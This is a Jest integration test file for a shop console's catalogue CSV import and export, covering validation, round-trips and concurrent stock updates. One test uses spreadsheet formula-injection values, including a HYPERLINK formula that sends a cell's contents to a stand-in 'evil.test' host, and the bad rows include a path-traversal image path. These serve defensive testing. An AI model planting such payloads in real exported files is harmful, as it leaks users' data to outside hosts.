// The console's catalogue file against the real import procedure: what the console exports it takes back
// unchanged, the browser's row checks name the same rows, fields and sentences as the procedure's, and a
// file with any bad row writes nothing.
import { randomUUID } from 'node:crypto';

import { DEMO_PASSWORD } from '@/server/demo';
import { clientOf } from '@/testkit/backend';
import { addProduct, holdOrders, makeDbShop, submitOrder, type DbError } from '@/testkit/sql';
import { staffSuite } from '@/testkit/staffSuite';

import { catalogueCsv, parseCatalogueCsv, validateRows, type ImportRow } from '../rules/catalogueCsv';
import {
  addProduct as addPiece,
  exportProducts,
  importProducts,
  knownCatalogue,
  loadCatalogue,
  saveStock,
  type Catalogue,
} from './catalogue';
import { signInStaff, NOT_STAFF } from './staff';

// The tests run against a real backend, so they get 60 seconds in place of Jest's five.
jest.setTimeout(60_000);

// Room for a burst of orders beside the staff's own requests.
const suite = staffSuite({ poolSize: 50 });

/**
 * Takes the catalogue through the whole file path: load, export, write as CSV, parse again. The
 * tests below start from rows a user would really get back, and a parse error fails them here.
 */
async function exported(): Promise<{ catalogue: Catalogue; rows: ImportRow[] }> {
  const catalogue = await loadCatalogue(suite.staff);
  const { rows, errors } = parseCatalogueCsv(catalogueCsv(exportProducts(catalogue)));
  expect(errors).toEqual([]);
  return { catalogue, rows };
}

it('a shop login is no staff account, and is signed out again', async () => {
  const shop = clientOf(suite.backend);
  // The password itself is accepted; the refusal comes from the missing staff row. A client of its
  // own keeps the shop's session apart from the suite's staff client.
  await expect(signInStaff(shop, 'approved@lumora.test', DEMO_PASSWORD)).rejects.toThrow(NOT_STAFF);
  expect((await shop.auth.getSession()).data.session).toBeNull();
});

it('the exported catalogue passes the browser checks and imports again with nothing changed', async () => {
  const { catalogue, rows } = await exported();
  expect(rows.length).toBe(catalogue.products.length);
  expect(rows.length).toBeGreaterThan(10);
  expect(validateRows(rows, knownCatalogue(catalogue))).toEqual([]);
  expect(await importProducts(suite.staff, rows)).toEqual({
    ok: true,
    inserted: 0,
    updated: 0,
    unchanged: rows.length,
    changed_since_read: [],
  });
});

it('the browser names the same rows, fields and sentences as the procedure, and nothing is written', async () => {
  const { catalogue, rows } = await exported();
  const [first, second] = rows;
  const bad: Partial<ImportRow>[] = [
    { item_code: '' },
    { item_code: 'X'.repeat(41) },
    { gross_wt: '3,5' },
    { gross_wt: '' },
    { net_wt: '1.2345' },
    { bb_wt: '-1' },
    { net_wt: String(Number(first.gross_wt) + 1) },
    { bb_wt: String(Number(first.gross_wt) + 1) },
    { gross_wt: '123456789' },
    { stock_qty: '2.5' },
    { stock_qty: '' },
    { stock_qty: '1000001' },
    { is_active: 'maybe' },
    { category: 'No such category' },
    { category: '' },
    { weight_band: 'No such band' },
    { filter: 'No such filter' },
    { name: 'N'.repeat(121) },
    { item_code: first.item_code },
    { image_url: 'C:\\Photos\\ring.jpg' },
    { image_url: 'products/../ring.jpg' },
    { stock_at_export: '-1' },
    { stock_at_export: '2.5' },
    { category: `${first.category}z` },
    { weight_band: '99–100 g' },
    { filter: `${first.filter || 'Plain'}z` },
  ];
  // Each row numbered by its row in the spreadsheet, which both checks name it by.
  const file: ImportRow[] = [
    // A good row that would change a piece, to show that nothing is written while any row is bad.
    { ...first, stock_qty: String(Number(first.stock_qty) + 5), line: 2 },
    ...bad.map((change, i) => ({ ...second, item_code: `BAD-${i}`, ...change, line: i + 3 })),
  ];
  const browser = validateRows(file, knownCatalogue(catalogue));
  expect(new Set(browser.map((e) => e.row)).size).toBe(bad.length);

  const outcome = await importProducts(suite.staff, file);
  expect(outcome).toEqual({ ok: false, errors: browser });

  const after = await loadCatalogue(suite.staff);
  expect(after.products.find((p) => p.item_code === first.item_code)?.stock_qty).toBe(
    Number(first.stock_qty),
  );
  expect(after.products.some((p) => p.item_code.startsWith('BAD-'))).toBe(false);
});

it('a good file adds new pieces and changes known ones by item code', async () => {
  const { rows } = await exported();
  const [first, second] = rows;
  const changed = { ...first, stock_qty: '77', name: 'Renamed by import' };
  const added = { ...second, item_code: `NEW-${Date.now()}`, stock_qty: '3' };
  expect(await importProducts(suite.staff, [changed, added, second])).toEqual({
    ok: true,
    inserted: 1,
    updated: 1,
    unchanged: 1,
    changed_since_read: [],
  });
  const after = await loadCatalogue(suite.staff);
  const byCode = new Map(after.products.map((p) => [p.item_code, p]));
  expect(byCode.get(first.item_code)).toMatchObject({ stock_qty: 77, name: 'Renamed by import' });
  expect(byCode.get(added.item_code)).toMatchObject({
    stock_qty: 3,
    weight_band_id: byCode.get(second.item_code)?.weight_band_id,
  });
});

it('takes its own export back after shops ordered from it, and every sale stays subtracted', async () => {
  const { catalogue, rows } = await exported();
  const db = suite.backend.db!;
  const picked = rows.filter((r) => Number(r.stock_qty) >= 4).slice(0, 5);
  const idOf = new Map(catalogue.products.map((p) => [p.item_code, p.id]));
  const shop = await makeDbShop(db, 'approved');
  for (let i = 0; i < 20; i++) {
    const code = picked[i % picked.length].item_code;
    await submitOrder(db, shop, [{ product_id: idOf.get(code)!, qty: 1, item_code: code }], randomUUID());
  }

  // The staff rename one piece in the file and leave every stock as exported.
  const file = picked.map((r, i) => (i === 0 ? { ...r, name: 'Renamed after the sales' } : r));
  expect(await importProducts(suite.staff, file)).toEqual({
    ok: true,
    inserted: 0,
    updated: 1,
    unchanged: picked.length - 1,
    changed_since_read: [],
  });

  const after = new Map((await loadCatalogue(suite.staff)).products.map((p) => [p.item_code, p]));
  expect(picked.map((r) => [r.item_code, after.get(r.item_code)?.stock_qty])).toEqual(
    picked.map((r) => [r.item_code, Number(r.stock_qty) - 20 / picked.length]),
  );
  expect(after.get(picked[0].item_code)?.name).toBe('Renamed after the sales');
});

it('a stock saved while 40 shops order the piece never undoes a sale', async () => {
  const db = suite.backend.db!;
  const { bands } = await loadCatalogue(suite.staff);
  const code = `RACE-${randomUUID().slice(0, 8)}`;
  const id = await addProduct(db, bands[0].id, { item_code: code, stock_qty: 10 });
  const shops = await Promise.all(Array.from({ length: 40 }, () => makeDbShop(db, 'approved')));
  const sold = async () =>
    (
      await db.query<{ n: number }>(
        'select coalesce(sum(qty), 0)::int n from public.order_items where product_id = $1',
        [id],
      )
    ).rows[0].n;
  const read = (await loadCatalogue(suite.staff)).products.find((p) => p.id === id)!;
  expect(read.stock_qty).toBe(10);

  const gate = await holdOrders(db);
  const orders = shops.map((shop) =>
    submitOrder(db, shop, [{ product_id: id, qty: 1, item_code: code }], randomUUID()).then(
      () => 'placed',
      (err: DbError) => err.message,
    ),
  );
  await gate.waitFor(shops.length);
  await gate.open();
  while ((await sold()) === 0) await new Promise((resolve) => setTimeout(resolve, 5));

  // Two pieces arrived: the staff type the stock they read plus two, and on "changed since you read
  // it" the stock now plus two, until it is saved.
  let asRead = read.stock_qty;
  let saved = false;
  for (let tries = 0; tries < 50 && !saved; tries++) {
    const outcome = await saveStock(suite.staff, { id }, asRead, asRead + 2);
    if ('saved' in outcome) saved = true;
    else asRead = outcome.changedTo;
  }
  const outcomes = await Promise.all(orders);

  expect(saved).toBe(true);
  expect(outcomes.filter((o) => o !== 'placed' && o !== 'insufficient_stock')).toEqual([]);
  const left = await db.query<{ stock_qty: number }>('select stock_qty from public.products where id = $1', [
    id,
  ]);
  // What existed, the 10 read and the 2 that arrived, is what was sold and what is left, to the piece.
  expect(left.rows[0].stock_qty + (await sold())).toBe(12);
});

it('pieces whose code and name start like formulas come back from the file as they were', async () => {
  const { catalogue } = await exported();
  const band = catalogue.bands[0];
  const formulas = [
    { item_code: '=1+1', name: '=HYPERLINK("http://evil.test/?x="&A2,"Open")' },
    { item_code: `@FX-${Date.now()}`, name: '\t+cmd' },
  ];
  const { error } = await suite.staff.from('products').insert(
    formulas.map((f) => ({
      ...f,
      gross_wt: 2,
      net_wt: 2,
      weight_band_id: band.id,
      category_id: band.category_id,
    })),
  );
  expect(error).toBeNull();
  const { rows } = await exported();
  const back = rows.filter((r) => formulas.some((f) => f.item_code === r.item_code));
  expect(back.map((r) => ({ item_code: r.item_code, name: r.name }))).toEqual(
    expect.arrayContaining(formulas),
  );
  expect(await importProducts(suite.staff, rows)).toMatchObject({ ok: true, inserted: 0, updated: 0 });
});

it('a piece added under an item code the catalogue has is refused by its SQLSTATE, in words', async () => {
  const { catalogue } = await exported();
  const [taken] = catalogue.products;
  const { id: _id, category_id: _category, ...piece } = taken;
  const refusal = addPiece(suite.staff, piece);
  await expect(refusal).rejects.toThrow(`Item code ${taken.item_code} is already in the catalogue.`);
  await expect(refusal).rejects.toMatchObject({ code: '23505' });
});

describe('a file that leaves columns out', () => {
  // The file as the staff would type it, read and checked by the browser, then imported.
  async function importText(text: string) {
    const { rows, errors } = parseCatalogueCsv(text);
    expect(errors).toEqual([]);
    const catalogue = await loadCatalogue(suite.staff);
    const browser = validateRows(rows, knownCatalogue(catalogue));
    const outcome = await importProducts(suite.staff, rows);
    return { browser, outcome };
  }
  const pieceNow = async (code: string) =>
    (await loadCatalogue(suite.staff)).products.find((p) => p.item_code === code)!;

  it('item_code, stock_qty and stock_at_export: the stock is written and nothing else changes', async () => {
    const [piece] = (await loadCatalogue(suite.staff)).products.filter((p) => p.stock_qty > 0).slice(3);
    const { browser, outcome } = await importText(
      `item_code,stock_qty,stock_at_export\r\n${piece.item_code},${piece.stock_qty + 4},${piece.stock_qty}\r\n`,
    );
    expect(browser).toEqual([]);
    expect(outcome).toMatchObject({ ok: true, updated: 1, changed_since_read: [] });
    expect(await pieceNow(piece.item_code)).toEqual({ ...piece, stock_qty: piece.stock_qty + 4 });
  });

  it('item_code and stock_qty: a stock as it is stays, a changed one is listed with the stock now', async () => {
    const [same, other] = (await loadCatalogue(suite.staff)).products.filter((p) => p.stock_qty > 0).slice(5);
    const { outcome } = await importText(
      `item_code,stock_qty\n${same.item_code},${same.stock_qty}\n\n${other.item_code},${other.stock_qty + 1}\n`,
    );
    expect(outcome).toEqual({
      ok: true,
      inserted: 0,
      updated: 0,
      unchanged: 1,
      changed_since_read: [
        {
          row: 4,
          field: 'stock_qty',
          item_code: other.item_code,
          stock_now: other.stock_qty,
          message: `Changed since you read it: now ${other.stock_qty}`,
        },
      ],
    });
    expect(await pieceNow(other.item_code)).toEqual(other);
  });

  it('item_code and name: the piece is renamed and keeps its band, weights and stock', async () => {
    const [piece] = (await loadCatalogue(suite.staff)).products.slice(8);
    const { outcome } = await importText(`item_code,name\n${piece.item_code},Renamed alone\n`);
    expect(outcome).toMatchObject({ ok: true, updated: 1 });
    expect(await pieceNow(piece.item_code)).toEqual({ ...piece, name: 'Renamed alone' });
  });

  it('finds the band typed with a hyphen and the category in other case and spacing', async () => {
    const catalogue = await loadCatalogue(suite.staff);
    const band = catalogue.bands.find((b) => b.label.includes('–'))!;
    const category = catalogue.categories.find((c) => c.id === band.category_id)!;
    const typedBand = band.label.replace('–', ' - ').toUpperCase();
    const typedCategory = `  ${category.name.toLowerCase().split('').join(' ')} `.replace(/ {2,}/g, ' ');
    const code = `HY-${Date.now()}`;
    const { browser, outcome } = await importText(
      `item_code,category,weight_band,gross_wt,net_wt,stock_qty\n${code},${typedCategory},${typedBand},2.000,1.900,3\n`,
    );
    expect(browser).toEqual([]);
    expect(outcome).toMatchObject({ ok: true, inserted: 1 });
    expect(await pieceNow(code)).toMatchObject({ weight_band_id: band.id, stock_qty: 3 });
  });

  it('names what a new piece lacks, by its row in the spreadsheet, as the browser does', async () => {
    const [known] = (await loadCatalogue(suite.staff)).products;
    const { browser, outcome } = await importText(
      `item_code,stock_qty,gross_wt\n${known.item_code},${known.stock_qty},\nNEW-${Date.now()},4,2\n`,
    );
    expect(browser.map((e) => [e.row, e.field])).toEqual([
      [2, 'gross_wt'],
      [3, 'category'],
      [3, 'weight_band'],
      [3, 'net_wt'],
    ]);
    expect(outcome).toEqual({ ok: false, errors: browser });
  });
});
